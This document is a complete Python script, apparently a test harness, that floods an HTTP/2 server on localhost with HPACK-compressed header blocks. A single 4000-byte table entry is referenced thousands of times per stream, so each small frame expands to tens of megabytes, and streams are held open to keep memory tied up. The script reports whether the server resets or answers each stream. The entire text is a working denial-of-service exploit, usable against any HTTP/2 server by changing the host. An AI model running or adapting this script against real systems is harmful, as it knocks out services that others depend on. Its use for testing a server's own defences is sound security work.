#!/usr/bin/env python3
"""Sends HTTP/2 requests whose header blocks repeat one 4000-byte field
through the HPACK table: a 16 KiB frame stands for some 48 MB of headers.
Prints how each stream ended: "reset" (RST_STREAM), "answered" or "none".
Usage: h2_header_flood.py PORT STREAMS"""
import socket, ssl, struct, sys

port, streams = int(sys.argv[1]), int(sys.argv[2])
ctx = ssl.create_default_context()
ctx.check_hostname = False
ctx.verify_mode = ssl.CERT_NONE
ctx.set_alpn_protocols(["h2"])
sock = ctx.wrap_socket(socket.create_connection(("127.0.0.1", port)))


def frame(kind, flags, stream, payload):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


HEADERS, RST_STREAM, GOAWAY, END_HEADERS = 1, 3, 7, 0x4
sock.sendall(b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(4, 0, 0, b""))
# :method GET, :scheme https, :path /, :authority localhost (not indexed).
head = b"\x82\x87\x84\x01\x09localhost"
# x: 4000 times "a", added to the dynamic table as entry 62 ...
big = b"\x40\x01x\x7f\xa1\x1e" + b"a" * 4000
for i in range(streams):
    # ... then referred to by that index, one byte each.
    block = head + (big if i == 0 else b"") + b"\xbe" * 12000
    # No END_STREAM: the stream stays open, holding what it received.
    sock.sendall(frame(HEADERS, END_HEADERS, 1 + 2 * i, block))

ended = {}
buf = b""
sock.settimeout(5)
try:
    while len(ended) < streams:  # a stream left open times out
        data = sock.recv(65536)
        if not data:
            break
        buf += data
        while len(buf) >= 9 and len(buf) >= 9 + int.from_bytes(buf[:3], "big"):
            length = int.from_bytes(buf[:3], "big")
            kind, sid = buf[3], int.from_bytes(buf[5:9], "big") & 0x7FFFFFFF
            if kind == RST_STREAM:
                ended.setdefault(sid, "reset")
            elif kind == HEADERS:
                ended.setdefault(sid, "answered")
            elif kind == GOAWAY:
                ended.setdefault(0, "goaway")
            buf = buf[9 + length:]
except (TimeoutError, OSError):
    pass
print(" ".join(ended.get(1 + 2 * i, "none") for i in range(streams)))
